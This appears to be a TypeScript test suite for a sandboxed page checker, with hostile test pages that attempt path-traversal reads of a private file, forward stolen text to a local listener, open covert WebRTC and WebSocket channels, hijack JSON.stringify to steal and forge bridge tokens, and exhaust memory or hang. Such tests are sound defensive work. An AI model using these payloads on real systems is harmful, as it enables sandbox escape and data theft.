// The page check against pages that try to get out of their box, crash it, hang it
// or fool it. Beside the content sit a listener that must hear nothing (TCP, which
// WebSockets and TURN use too, and UDP, which STUN uses) and a private file in the
// folder above the catalogue's, which must stay unread.
import assert from 'node:assert/strict';
import { createSocket, type Socket as UdpSocket } from 'node:dgram';
import { mkdtempSync, readFileSync, rmSync, statSync, utimesSync, writeFileSync, mkdirSync } from 'node:fs';
import { createServer as createNetServer, type AddressInfo, type Server, type Socket } from 'node:net';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { after, before, describe, it } from 'node:test';

import { checkPages, type PageReport, type PagesReport } from '../tools/quillory_content/pages';

/**
 * The default head. A row passes its own to leave a part out or to run something first: the row
 * that expects a viewport warning passes just the charset, and the row that takes its constructor
 * early puts a script in front of this text.
 */
const HEAD = '<meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">';
/**
 * Stands in the head by default, so a row about something else draws no finding about the score
 * call. The row with the endless loop passes its own version in its place.
 */
const SCORE_FUNCTION = '<script>window.setHighScoreFromFlutter = function (score) { window.best = score; };</script>';

/**
 * Goes into every page whatever the arguments are, so no row can leave it out.
 */
const BACKGROUND = '<style>html { background: #102030; color: #ffffff; }</style>';

/**
 * Builds one whole document around a row's body. The order matters to the rows: `head` comes
 * before anything else, so a script in it runs ahead of the score function, and both run before
 * the body is parsed.
 */
function page(body: string, head = HEAD, score = SCORE_FUNCTION): string {
  // The empty data: icon keeps the browser from asking the server for a default favicon, a request
  // that could add a finding of its own to a page that must come out clean.
  return `<!doctype html><html><head>${head}<link rel="icon" href="data:,"><title>hostile</title>${score}${BACKGROUND}</head><body>${body}</body></html>`;
}

/** Calls once the bridge is there: it comes when the document has been parsed, as on the phone. */
const READY =
  "(window.flutter_inappwebview ? Promise.resolve() : new Promise(function (r) { addEventListener('flutterInAppWebViewPlatformReady', r); }))";

/**
 * JSON.stringify leaves the curly apostrophe as it is, so this text can be searched for word for
 * word in a serialised report.
 */
const SECRET = 'the developer’s private text';

/**
 * Source text of an object, not an object: `offer` pastes it between the brackets of a constructor
 * call inside the page. The port mark is filled in when the page is written to disk.
 */
const STUN = "{ iceServers: [{ urls: 'stun:127.0.0.1:@UDP@' }] }";
/**
 * A TURN server needs a username and a credential, or the browser's constructor throws before any
 * connection exists. The transport parameter makes the browser use TCP, so this one aims at the
 * other half of the listener.
 */
const TURN = "{ iceServers: [{ urls: 'turn:127.0.0.1:@TCP@?transport=tcp', username: 'u', credential: 'c' }] }";

/** A connection made with `constructor` that gathers its candidates, as a game about to call a peer would. */
function offer(constructor: string, servers: string): string {
  // `constructor` is pasted in as an expression, so 'frame.contentWindow.RTCPeerConnection' works
  // as well as a plain name. The wrapping function keeps `pc` local, so one page can hold several
  // offers. The data channel is needed because an offer with neither media nor a channel has
  // nothing to gather candidates for, and it is setLocalDescription that starts the gathering.
  return `(function () { var pc = new ${constructor}(${servers}); pc.createDataChannel('x');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); })();`;
}

/**
 * [entry key, page, extra files, error pieces, warning pieces]. Every piece must
 * be in one finding of its kind; a row with no pieces must come out clean.
 * @TCP@ and @UDP@ stand for the listener's two ports.
 */
type Row = [string, string, Record<string, string>, string[], string[]];

/**
 * The texts still hold their port marks, since this table is built before a listener exists. A key
 * is also the page's folder and its test's name, so it must be unique and fit for a path. A script
 * that carries another script in a string, as the srcdoc row does, must break up the inner closing
 * tag: replaceAll puts a backslash before the slash, which JavaScript drops again, while the HTML
 * parser no longer sees the end of the outer script there.
 */
const ROWS: Row[] = [
  // Ways out past the content server.
  [
    'subresources-to-another-port',
    page(
      `<img src="http://127.0.0.1:@TCP@/i.png"><link rel="stylesheet" href="http://127.0.0.1:@TCP@/c.css">` +
        `<script>
          var x = new XMLHttpRequest(); x.open('GET', 'http://127.0.0.1:@TCP@/xhr'); x.send();
          fetch('http://127.0.0.1:@TCP@/fetch').catch(function () {});
          navigator.sendBeacon('http://127.0.0.1:@TCP@/beacon', 'b');
          new EventSource('http://127.0.0.1:@TCP@/events');
        </script><iframe src="http://127.0.0.1:@TCP@/frame"></iframe>`,
    ),
    {},
    ['a resource got no answer (net::ERR_CONNECTION_REFUSED): the hub shows its retry panel: http://127.0.0.1:@TCP@/'],
    [],
  ],
  [
    'popup-and-navigation',
    page(
      `<script>addEventListener('load', function () {
        window.open('http://127.0.0.1:@TCP@/popup');
        setTimeout(function () { location.href = 'http://127.0.0.1:@TCP@/away'; }, 300);
      });</script>`,
    ),
    {},
    [
      'the page itself failed to load (net::ERR_CONNECTION_REFUSED)',
      'a resource got no answer (net::ERR_CONNECTION_REFUSED): the hub shows its retry panel: http://127.0.0.1:@TCP@/popup',
    ],
    [],
  ],
  [
    'websocket-from-the-page',
    page(`<script>try { new WebSocket('ws://127.0.0.1:@TCP@/'); } catch (e) {}</script>`),
    {},
    [],
    ['opens a WebSocket: refused here: the check reaches nothing but the content server: ws://127.0.0.1:@TCP@/'],
  ],
  [
    'websocket-and-fetch-from-a-worker',
    page(
      `<script>new Worker(URL.createObjectURL(new Blob([
        "new WebSocket('ws://127.0.0.1:@TCP@/worker'); fetch('http://127.0.0.1:@TCP@/worker-fetch').catch(function () {});"
      ], { type: 'text/javascript' })));</script>`,
    ),
    {},
    [
      'a resource got no answer (net::ERR_CONNECTION_REFUSED): the hub shows its retry panel: http://127.0.0.1:@TCP@/worker-fetch',
    ],
    ['opens a WebSocket: refused here: the check reaches nothing but the content server: ws://127.0.0.1:@TCP@/worker'],
  ],
  [
    'shared-worker',
    page(`<script>new SharedWorker('shared.js');</script>`),
    {
      'shared.js':
        "new WebSocket('ws://127.0.0.1:@TCP@/shared'); fetch('http://127.0.0.1:@TCP@/shared-fetch').catch(function () {});",
    },
    [],
    ['127.0.0.1:@TCP@'],
  ],
  [
    'service-worker',
    page(
      `<script>navigator.serviceWorker && navigator.serviceWorker.register('sw.js').catch(function (e) { document.title = 'refused: ' + e; });</script>`,
    ),
    { 'sw.js': "fetch('http://127.0.0.1:@TCP@/sw-fetch'); new WebSocket('ws://127.0.0.1:@TCP@/sw');" },
    [],
    ['registers a service worker, which is not run here', 'sw.js'],
  ],
  [
    'webrtc-stun-over-udp',
    page(`<script>${offer('RTCPeerConnection', STUN)}</script>`),
    {},
    [],
    ['opens a WebRTC connection (ICE servers stun:127.0.0.1:@UDP@): refused here'],
  ],
  [
    'webrtc-turn-over-tcp',
    page(`<script>${offer('RTCPeerConnection', TURN)}</script>`),
    {},
    [],
    ['opens a WebRTC connection (ICE servers turn:127.0.0.1:@TCP@?transport=tcp)'],
  ],
  // Constructors a wrapper in the page's world would not see: each connection is still listed.
  [
    'webrtc-from-a-new-frame',
    page(`<script>
      var frame = document.createElement('iframe'); document.body.append(frame);
      ${offer('frame.contentWindow.RTCPeerConnection', STUN)}
      // A frame that is gone before the check looks, and a connection closed and let go.
      var gone = document.createElement('iframe'); document.body.append(gone);
      ${offer('gone.contentWindow.RTCPeerConnection', TURN)}
      setTimeout(function () { gone.remove(); }, 1000);
      (function () { new frame.contentWindow.RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:@TCP@' }] }).close(); })();
    </script>`),
    {},
    [],
    [
      'opens a WebRTC connection (ICE servers stun:127.0.0.1:@UDP@): refused here: the check reaches nothing but the content server: about:blank',
      'opens a WebRTC connection (ICE servers turn:127.0.0.1:@TCP@?transport=tcp): refused here: the check reaches nothing but the content server: about:blank',
      'opens a WebRTC connection (ICE servers stun:127.0.0.1:@TCP@): refused here: the check reaches nothing but the content server: about:blank',
    ],
  ],
  // Frames removed in the task that made their connections: whether the browser's list heard of
  // them first or the renderer's own count tells of them, they are listed.
  [
    'webrtc-in-frames-gone-at-once',
    page(`<script>
      for (var i = 0; i < 8; i++) {
        var frame = document.createElement('iframe'); document.body.append(frame);
        new frame.contentWindow.RTCPeerConnection(${STUN}); frame.remove();
      }
    </script>`),
    {},
    [],
    ['WebRTC connection'],
  ],
  [
    'webrtc-from-srcdoc-and-sandboxed-frames',
    page(`<script>
      function inner(sandbox) {
        var frame = document.createElement('iframe');
        if (sandbox) frame.setAttribute('sandbox', 'allow-scripts');
        frame.srcdoc = ${JSON.stringify(`<script>${offer('RTCPeerConnection', STUN)}</script>`).replaceAll('</', '<\\/')};
        document.body.append(frame);
      }
      inner(false); inner(true);
    </script>`),
    {},
    [],
    [
      'opens 2 WebRTC connections (ICE servers stun:127.0.0.1:@UDP@): refused here: the check reaches nothing but the content server: about:srcdoc',
    ],
  ],
  [
    'webrtc-from-a-nested-frame',
    page(`<script>
      var outer = document.createElement('iframe'); document.body.append(outer);
      var nested = outer.contentDocument.createElement('iframe'); outer.contentDocument.body.append(nested);
      ${offer('nested.contentWindow.RTCPeerConnection', STUN)}
    </script>`),
    {},
    [],
    [
      'opens a WebRTC connection (ICE servers stun:127.0.0.1:@UDP@): refused here: the check reaches nothing but the content server: about:blank',
    ],
  ],
  [
    'webrtc-from-a-popup',
    page(`<script>addEventListener('load', function () {
      var popup = window.open('about:blank');
      if (popup) { ${offer('popup.RTCPeerConnection', STUN)} }
      window.open('rtc.html', '_blank', 'noopener');
    });</script>`),
    { 'rtc.html': `<!doctype html><title>rtc</title><script>${offer('RTCPeerConnection', TURN)}</script>` },
    [],
    [
      'opens a WebRTC connection (ICE servers stun:127.0.0.1:@UDP@): refused here: the check reaches nothing but the content server: about:blank',
      'opens a WebRTC connection (ICE servers turn:127.0.0.1:@TCP@?transport=tcp): refused here: the check reaches nothing but the content server: http://127.0.0.1:',
    ],
  ],
  [
    'webrtc-constructor-taken-early',
    // Taken as the document starts, before any script of the check's could wrap it, and used late.
    page(
      '<p>later</p>',
      `<script>var Taken = window.RTCPeerConnection, Proto = RTCPeerConnection.prototype.constructor;</script>${HEAD}`,
      `${SCORE_FUNCTION}<script>addEventListener('load', function () {
        setTimeout(function () { ${offer('Taken', STUN)} new Proto(); }, 2000);
      });</script>`,
    ),
    {},
    [],
    [
      'opens a WebRTC connection (ICE servers stun:127.0.0.1:@UDP@): refused here',
      'opens a WebRTC connection (ICE servers none): refused here',
    ],
  ],
  [
    'external-websocket',
    page(`<script>new WebSocket('wss://game-server.example.com/play');</script>`),
    {},
    [],
    ['opens a WebSocket: refused here', 'wss://game-server.example.com/play'],
  ],
  [
    'private-file',
    page(
      `<script>
        var tries = ['../private.txt', '../../private.txt', '/content/private.txt', '/content/dev/..%2fprivate.txt',
          '/content/%2e%2e/private.txt', '/private.txt', '/content/sdk/../private.txt', 'file://@PRIVATE@'];
        tries.forEach(function (address) {
          fetch(address).then(function (r) { return r.text(); }).then(function (text) {
            new Image().src = 'http://127.0.0.1:@TCP@/leak?' + encodeURIComponent(text);
            try { new WebSocket('ws://127.0.0.1:@TCP@/leak').onopen = function () { this.send(text); }; } catch (e) {}
          }).catch(function () {});
        });
      </script>`,
    ),
    {},
    ['a resource got no answer'],
    ['a resource answers 404'],
  ],
  // Crashes and hangs: each reported, and the other pages still checked.
  [
    'out-of-memory',
    page(`<script>addEventListener('load', function () {
      var keep = []; setTimeout(function grow() { for (var i = 0; i < 50; i++) keep.push(new Array(1e6).fill(i)); setTimeout(grow, 0); }, 0);
    });</script>`),
    {},
    ['crashed', 'its renderer ended'],
    [],
  ],
  [
    'score-function-that-never-returns',
    page('<p>loops</p>', HEAD, '<script>window.setHighScoreFromFlutter = function () { for (;;) {} };</script>'),
    {},
    ['hangs: setHighScoreFromFlutter(1), which the hub calls after each load, never returns'],
    [],
  ],
  // A second after the load: the hub's score call at load stop has been made by then.
  [
    'busy-after-load',
    page(`<script>addEventListener('load', function () {
      setTimeout(function () { var end = Date.now() + 120000; while (Date.now() < end) {} }, 1000);
    });</script>`),
    {},
    ['hangs: its script has kept the page busy since its load'],
    [],
  ],
  [
    'busy-during-load',
    page('<script>for (;;) {}</script>'),
    {},
    ['hangs: its script has not returned since its load began'],
    [],
  ],
  // The message hook.
  [
    'oversized-messages',
    page(`<script>var big = 'x'.repeat(3 * 1024 * 1024);
      for (var i = 0; i < 24; i++) window.ReactNativeWebView.postMessage(big + i);</script>`),
    {},
    ['posts 24 messages to the bridge of up to 3145730 characters, over the limit of 1048576'],
    [],
  ],
  [
    'message-flood',
    page(
      `<script>${READY}.then(function () {
        for (var i = 0; i < 300; i++) window.flutter_inappwebview.callHandler('playSfxHandler', 1);
      });</script>`,
    ),
    {},
    ['floods the bridge with more than 200 messages'],
    [],
  ],
  [
    'forged-call-from-a-frame',
    // The top page tries to read its token off a call, and a frame sends a call with it
    // that claims the top frame and the page's origin.
    page(`<script>
      var stringify = JSON.stringify, token;
      JSON.stringify = function (value) { if (value && value.token) token = value.token; return stringify.apply(this, arguments); };
      ${READY}.then(function () { window.flutter_inappwebview.callHandler('playSfxHandler', 1); });
      addEventListener('load', function () {
        var frame = document.createElement('iframe');
        frame.src = 'frame.html';
        frame.onload = function () {
          frame.contentWindow.ReactNativeWebView.postMessage(stringify({ type: 'quillory-bridge-call', token: token,
            id: 'forged:1', name: 'forgedHandler', args: [], origin: location.origin, top: true }));
          // The page's own call with an unknown name is listed; the frame's is not answered.
          window.flutter_inappwebview.callHandler('controlHandler', 1);
        };
        document.body.appendChild(frame);
      });
    </script>`),
    { 'frame.html': '<!doctype html><title>frame</title>' },
    [],
    ['calls the handler "controlHandler"'],
  ],
  // Fooling the check.
  [
    'looks-for-webdriver',
    page(`<script>if (navigator.webdriver !== false) missingFunction(navigator.webdriver);</script>`),
    {},
    [],
    [],
  ],
  [
    'overrides-what-the-facts-use',
    page(
      `<p>Tiny</p><script>
        document.querySelector = function () { return {}; };
        Document.prototype.querySelector = function () { return {}; };
        Element.prototype.getBoundingClientRect = function () { return { left: 0, top: 0, right: 0, bottom: 0, width: 0, height: 0 }; };
        window.getComputedStyle = function () { return { visibility: 'hidden', display: 'none', opacity: '0' }; };
        JSON.stringify = function () { return '{}'; };
      </script>`,
      '<meta charset="utf-8">',
    ),
    {},
    [],
    ['has no <meta name="viewport">'],
  ],
  [
    'request-4-s-after-load',
    page(
      `<script>addEventListener('load', function () { setTimeout(function () { fetch('http://127.0.0.1:@TCP@/late').catch(function () {}); }, 4000); });</script>`,
    ),
    {},
    [
      'a resource got no answer (net::ERR_CONNECTION_REFUSED): the hub shows its retry panel: http://127.0.0.1:@TCP@/late',
    ],
    [],
  ],
  [
    'top-frame-to-localhost',
    page(`<script>addEventListener('load', function () {
      if (location.hostname === '127.0.0.1') location.href = location.href.replace('127.0.0.1', 'localhost');
      else window.flutter_inappwebview.callHandler('claimsTheOrigin', 1);
    });</script>`),
    {},
    ['the page itself failed to load (net::ERR_CONNECTION_REFUSED)'],
    [],
  ],
  ['clean', page('<p>Tap to play</p>'), {}, [], []],
];

/**
 * What a started listener hands to the tests: two ports to aim pages at, and the record that must
 * still be empty at the end.
 */
interface Listener {
  tcpPort: number;
  udpPort: number;
  /**
   * The very array the socket callbacks push to, not a copy, so a test that reads it late sees
   * whatever arrived in the meantime.
   */
  heard: string[];
  close(): Promise<void>;
}

/**
 * Resolves once both sockets are bound, so the ports it returns are open before any page is
 * written. The system picks the two ports independently and they may differ, which is why the rows
 * have two marks.
 */
async function listen(): Promise<Listener> {
  const heard: string[] = [];
  // Kept for `close`: a net server does not finish closing while a connection to it is open.
  const sockets = new Set<Socket>();
  const tcp: Server = createNetServer((socket) => {
    sockets.add(socket);
    // Noted on connecting, before any data, so a connection that sends nothing is caught too.
    heard.push(`tcp from ${socket.remotePort}`);
    // latin1 gives one character for each byte, so binary data such as a TLS or TURN message still
    // becomes text. The cut at 80 characters keeps a failure message readable and is enough for
    // the start of an HTTP request line.
    socket.on('data', (data) => heard.push(`tcp: ${data.toString('latin1').slice(0, 80)}`));
    // Without an error listener, a connection reset by the browser would be thrown as an uncaught
    // error and bring the test process down.
    socket.on('error', () => undefined);
  });
  // Port 0 asks the system for a free port, so runs side by side do not collide. The number is
  // known only once listening has begun, hence the wait.
  await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
  const udp: UdpSocket = createSocket('udp4');
  // UDP has no connection to note, so each datagram counts as one entry. STUN messages are binary,
  // and their length is enough for a failure message.
  udp.on('message', (data) => heard.push(`udp: ${data.length} bytes`));
  // An unbound UDP socket has no address to ask for, so the bind must finish before the port is
  // read below.
  await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
  return {
    tcpPort: (tcp.address() as AddressInfo).port,
    udpPort: udp.address().port,
    heard,
    close: async () => {
      // Must come before tcp.close, whose callback waits for the open connections to end: with one
      // left over from a failed run, the clean-up would hang.
      for (const socket of sockets) socket.destroy();
      // An error from closing arrives as the argument of `resolve`, so it is swallowed and the UDP
      // socket is still closed afterwards.
      await new Promise((resolve) => tcp.close(resolve));
      await new Promise<void>((resolve) => udp.close(() => resolve()));
    },
  };
}

function texts(findings: { message: string; url?: string }[]): string[] {
  return findings.map((f) => (f.url === undefined ? f.message : `${f.message}: ${f.url}`));
}

describe('the page check on pages that try to get out, crash, hang or fool it', () => {
  // These variables are filled by `before` and read by the tests, so nothing may touch them while
  // the tests are still being registered.
  let listener: Listener;
  let home: string;
  let privateFile: string;
  let privateTime: number;
  // One report for all the tests: the pages are checked together in `before`, and the tests just
  // read the outcome.
  let report: PagesReport & { problem?: string };
  const ports = (text: string) =>
    text
      .replaceAll('@TCP@', String(listener.tcpPort))
      .replaceAll('@UDP@', String(listener.udpPort))
      .replaceAll('@PRIVATE@', privateFile);

  // The order is fixed: the listener gives the ports that go into the page files, the private
  // file's path goes into one of them too, and the whole catalogue must be on disk before the
  // check starts.
  before(async () => {
    listener = await listen();
    // A catalogue outside any content root's dev/, in a folder of a "home" with a private file.
    home = mkdtempSync(join(tmpdir(), 'quillory-home-'));
    // One level above the catalogue's folder, so a single step up from what may be served would
    // reach it.
    privateFile = join(home, 'private.txt');
    writeFileSync(privateFile, SECRET);
    // Linux file systems mounted with relatime, the usual default, update the access time on a
    // read only if it is not later than the modification time or is over a day old. Setting both
    // times to the same moment three days back meets both conditions, so a read would show.
    const old = new Date(Date.now() - 3 * 24 * 3600 * 1000);
    utimesSync(privateFile, old, old);
    // Read back from the file system instead of taken from `old`, as the stored time may be
    // rounded. The last test then compares two values that come from the same source.
    privateTime = statSync(privateFile).atimeMs;
    const folder = join(home, 'x');
    // The misc entry has no gameurl and matches no row, so no test looks it up in the report.
    const entries: Record<string, unknown> = { misc: { appversion: '1.0.17' } };
    for (const [key, html, extra] of ROWS) {
      // The address is relative to the catalogue's folder and must match the path the files are
      // written to below. The key is how each test finds its page again.
      entries[key] = { gameurl: `games/${key}/index.html`, title: key, emoji: '🧪' };
      // The extra files land beside index.html, so a page's relative addresses such as 'shared.js'
      // or 'frame.html' find them.
      const files = { 'index.html': html, ...extra };
      for (const [name, text] of Object.entries(files)) {
        const target = join(folder, 'games', key, name);
        // `recursive` also makes this call harmless for a second file in a folder that already
        // exists.
        mkdirSync(dirname(target), { recursive: true });
        // The marks are filled in here for extra files as well as pages, since workers and popups
        // carry ports of their own.
        writeFileSync(target, ports(text));
      }
    }
    writeFileSync(join(folder, 'meta3.json'), JSON.stringify(entries, null, 2));
    // Two rows depend on these hook limits. 1024 * 1024 is the 1048576 in the expected text for
    // oversized messages: that page posts 3 * 1024 * 1024 = 3145728 characters plus a number of up
    // to two digits, hence 3145730, and its 24 messages stay under the count limit of 200. The
    // flood row makes 300 small calls and passes that limit instead. A change here means a change
    // to both rows.
    report = await checkPages(join(folder, 'meta3.json'), {
      loadTimeoutMs: 4_000,
      // The tool's own limit: a shorter one reads a page slowed by the other tests running beside it as hung.
      stepTimeoutMs: 5_000,
      hookLimits: { maxMessageChars: 1024 * 1024, maxMessages: 200 },
    });
  });
  after(async () => {
    // For looking at a whole report by hand: the variable's value is the path of the file to
    // write. It runs after failed tests too.
    if (process.env.H23A_DUMP) writeFileSync(process.env.H23A_DUMP, JSON.stringify(report, null, 1));
    await listener.close();
    rmSync(home, { recursive: true, force: true });
  });

  // This loop runs while the tests are being registered, before `before` has run. The title may
  // use the key, but the marks can be filled in only inside the test's own function.
  for (const [key, , , errors, warnings] of ROWS) {
    it(`reports ${key}`, () => {
      // Comes first so that a check with a problem of its own fails with that text, not with a
      // puzzling missing page.
      assert.equal(report.problem, undefined);
      // The cast hides that `find` may return undefined; the assertion after it covers that case.
      const found = report.pages.find((one) => one.key === key) as PageReport;
      assert.ok(found, `${key} was checked`);
      const got = { errors: texts(found.errors), warnings: texts(found.warnings) };
      // Both lists go into each failure message, so a finding that landed under the wrong kind is
      // easy to spot.
      const shown = JSON.stringify(got, null, 1);
      // Order and number do not matter: two pieces may be met by one finding or by two, and
      // further errors beside the expected ones are let through.
      for (const piece of errors.map(ports))
        assert.ok(
          got.errors.some((one) => one.includes(piece)),
          `"${piece}" in ${shown}`,
        );
      // Checked for rows with errors as well: the private-file row needs a refused request among
      // its errors and a 404 among its warnings.
      for (const piece of warnings.map(ports))
        assert.ok(
          got.warnings.some((one) => one.includes(piece)),
          `"${piece}" in ${shown}`,
        );
      // A row that names just warnings must have no errors at all, so a refused WebSocket or
      // WebRTC connection may not turn up as an error too.
      if (errors.length === 0) assert.deepEqual(got.errors, [], shown);
      // Warnings are held to be empty only when the row names nothing. For 'clean' the sum is 0
      // and any warning fails; 'busy-during-load' names one error, so the sum is 1 and its
      // warnings go unchecked.
      if (errors.length + warnings.length === 0) assert.deepEqual(got.warnings, [], shown);
    });
  }

  // The row's own test is content with one mention of a WebRTC connection; this one wants the
  // exact number, however the findings split it up.
  it('counts each of the connections of frames gone at once, heard by the list or not', () => {
    const found = report.pages.find((one) => one.key === 'webrtc-in-frames-gone-at-once') as PageReport;
    // Takes the count from the wording: 'opens a WebRTC connection' gives 'a', 'opens 2 WebRTC
    // connections' gives '2', and a warning worded otherwise gives undefined.
    const counts = found.warnings.map((one) => /^opens (a|\d+) WebRTC connection/.exec(one.message)?.[1]);
    // 'a' counts as 1 and undefined as 0, so findings of 'a', '2' and '5' add up to 8.
    const total = counts.reduce((sum, count) => sum + (count === undefined ? 0 : count === 'a' ? 1 : Number(count)), 0);
    // The page makes one connection in each of its 8 frames. Less means one was lost, more means
    // one was counted twice.
    assert.equal(total, 8, JSON.stringify(found.warnings, null, 1));
  });

  it('lets nothing reach the listener, and leaves the private file unread', () => {
    // This covers every row at once. The private-file page forwards whatever text its fetches
    // return to the listener, so a leak would show up here as well.
    assert.deepEqual(listener.heard, []);
    // Must stay ahead of the readFileSync below, which may itself move the access time.
    assert.equal(statSync(privateFile).atimeMs, privateTime, 'the private file was read');
    assert.equal(readFileSync(privateFile, 'utf8'), SECRET);
    // The failure message is the page's key alone.
    for (const one of report.pages) assert.ok(!JSON.stringify(one).includes(SECRET), one.key);
  });

  // Both names are used by a call that must go unanswered: one from a frame that copies the top
  // page's token and claims its origin, one from the same page under another host name. The forged
  // row also expects a warning for 'controlHandler', which shows that an unknown name called by
  // the page itself does get listed.
  it('answers no call from a frame, nor from another origin, whatever the message says', () => {
    const all = JSON.stringify(report.pages);
    assert.ok(!all.includes('forgedHandler') && !all.includes('claimsTheOrigin'), all);
  });
});
